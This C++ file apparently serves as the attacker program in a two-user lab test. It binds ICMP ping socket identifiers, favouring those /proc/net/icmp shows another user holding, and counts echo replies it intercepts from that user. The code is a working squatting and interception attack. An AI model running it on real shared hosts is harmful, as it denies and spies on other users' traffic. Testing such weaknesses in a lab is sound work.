// The attacker of the two-user lab case, run as a user of its own whom
// net.ipv4.ping_group_range admits: once <folder>/go appears it binds an
// ICMP ping socket to every identifier it can (as many as its limit of open
// files allows), then, until <folder>/stop appears or a minute has passed,
// reads whatever those sockets receive and sends requests of its own with
// hop limits that end at the routers, whose reports reach every raw socket
// of the host (the victim's helper's among them).
//
// It asks first for the identifiers that /proc/net/icmp shows held. It
// writes <folder>/bound ("<bound> <held by others>") once bound, and
// <folder>/stolen (the count of echo replies that were not its own) at the
// end.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/epoll.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <cstdio>
#include <cstring>
#include <fstream>
#include <string>
#include <vector>

namespace {

using Clock = std::chrono::steady_clock;
const char kMarker[] = "SQUATTER";

bool exists(const std::string& path) { return access(path.c_str(), F_OK) == 0; }

void writeFile(const std::string& path, const std::string& text) {
  const std::string temporary = path + ".new";
  std::ofstream(temporary) << text << "\n";
  std::rename(temporary.c_str(), path.c_str());
}

// The identifiers other ping sockets hold, as /proc/net/icmp lists them:
// what a squatter wants first.
std::vector<uint16_t> heldIdentifiers() {
  std::vector<uint16_t> out;
  std::ifstream in("/proc/net/icmp");
  std::string line;
  std::getline(in, line);  // the heading
  while (std::getline(in, line)) {
    unsigned address = 0, port = 0;
    if (std::sscanf(line.c_str(), " %*d: %x:%x", &address, &port) == 2)
      out.push_back(static_cast<uint16_t>(port));
  }
  return out;
}

}  // namespace

int main(int argc, char** argv) {
  if (argc != 3) return 2;
  const std::string folder = argv[1];
  sockaddr_in dest{};
  dest.sin_family = AF_INET;
  if (inet_pton(AF_INET, argv[2], &dest.sin_addr) != 1) return 2;

  const auto start = Clock::now();
  const auto limit = start + std::chrono::seconds(90);
  while (!exists(folder + "/go") && Clock::now() < limit) usleep(20000);

  rlimit files{};
  getrlimit(RLIMIT_NOFILE, &files);
  files.rlim_cur = files.rlim_max;
  setrlimit(RLIMIT_NOFILE, &files);

  // Kept free for epoll and for writing its results once every other
  // descriptor is a socket.
  int spare[2] = {dup(2), dup(2)};
  std::vector<int> sockets;
  size_t heldByOthers = 0;
  std::vector<uint16_t> order = heldIdentifiers();
  for (uint32_t id = 1; id <= 65535; ++id) order.push_back(static_cast<uint16_t>(id));
  for (const uint16_t id : order) {
    if (id == 0) continue;
    const int s = socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK | SOCK_CLOEXEC, IPPROTO_ICMP);
    if (s < 0) break;  // out of descriptors: all it can
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(id);
    if (bind(s, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0) {
      sockets.push_back(s);
      continue;
    }
    if (errno == EADDRINUSE) ++heldByOthers;
    close(s);
  }
  close(spare[0]);
  close(spare[1]);
  const int ep = epoll_create1(EPOLL_CLOEXEC);
  for (int s : sockets) {
    epoll_event ev{};
    ev.events = EPOLLIN;
    ev.data.fd = s;
    epoll_ctl(ep, EPOLL_CTL_ADD, s, &ev);
  }
  writeFile(folder + "/bound", std::to_string(sockets.size()) + " " + std::to_string(heldByOthers));

  size_t stolen = 0;
  uint8_t request[8 + sizeof kMarker] = {8, 0, 0, 0, 0, 0, 0, 0};
  std::memcpy(request + 8, kMarker, sizeof kMarker);
  auto nextProbe = Clock::now();
  uint16_t sequence = 0;
  while (!exists(folder + "/stop") && Clock::now() < limit && !sockets.empty()) {
    if (Clock::now() >= nextProbe) {
      nextProbe += std::chrono::milliseconds(20);
      for (size_t i = 0; i < 8 && i < sockets.size(); ++i) {
        const int ttl = 1 + static_cast<int>((sequence + i) % 3);
        setsockopt(sockets[i], IPPROTO_IP, IP_TTL, &ttl, sizeof ttl);
        request[6] = static_cast<uint8_t>(sequence >> 8);
        request[7] = static_cast<uint8_t>(sequence);
        sendto(sockets[i], request, sizeof request, 0, reinterpret_cast<sockaddr*>(&dest),
               sizeof dest);
      }
      ++sequence;
    }
    epoll_event events[64];
    const int n = epoll_wait(ep, events, 64, 10);
    for (int i = 0; i < n; ++i) {
      uint8_t reply[2048];
      for (int k = 0; k < 16; ++k) {
        const ssize_t got = recv(events[i].data.fd, reply, sizeof reply, MSG_DONTWAIT);
        if (got < 0) break;
        const bool ours = got >= static_cast<ssize_t>(8 + sizeof kMarker) &&
                          std::memcmp(reply + 8, kMarker, sizeof kMarker) == 0;
        if (!ours) ++stolen;
      }
    }
  }
  writeFile(folder + "/stolen", std::to_string(stolen));
  return 0;
}
